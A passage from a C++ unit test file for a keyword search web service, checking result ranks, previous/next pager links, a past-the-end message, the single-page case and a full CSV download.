        // different, so the ranks rise by one from the first: on page 2 from 201 to 400.
        for (std::size_t i = 0; i < shown.size(); ++i)
            EXPECT_EQ(shown[i].rank, c.firstRank + i);
        EXPECT_EQ(Has(page, "<a rel=\"prev\""), !c.prev.empty());
        EXPECT_EQ(Has(page, "<a rel=\"next\""), !c.next.empty());
        if (!c.prev.empty()) {
            EXPECT_TRUE(Has(page, "<a rel=\"prev\" href=\"" + c.prev + "\">Previous</a>"));
        }
        if (!c.next.empty()) {
            EXPECT_TRUE(Has(page, "<a rel=\"next\" href=\"" + c.next + "\">Next</a>"));
        }
        // The sentence names page 4 because that is the one case past the end; another such case
        // would need its own number here.
        EXPECT_EQ(Has(page, "There is no page 4; this is the last one."), c.pastEnd);
    }
    // One page of matches has no pager.
    const std::string one = service.Handle("GET", "/search?q=lamp&min=99900").body;
    EXPECT_TRUE(Has(one, "Keywords 1&ndash;101 of 101"));
    EXPECT_FALSE(Has(one, "class=\"pager\""));
    // The download is every match whatever the page.
    EXPECT_EQ(Lines(service.Handle("GET", "/search.csv?q=lamp&page=2").body.substr(3)).size(),
              451u);
}

} // namespace
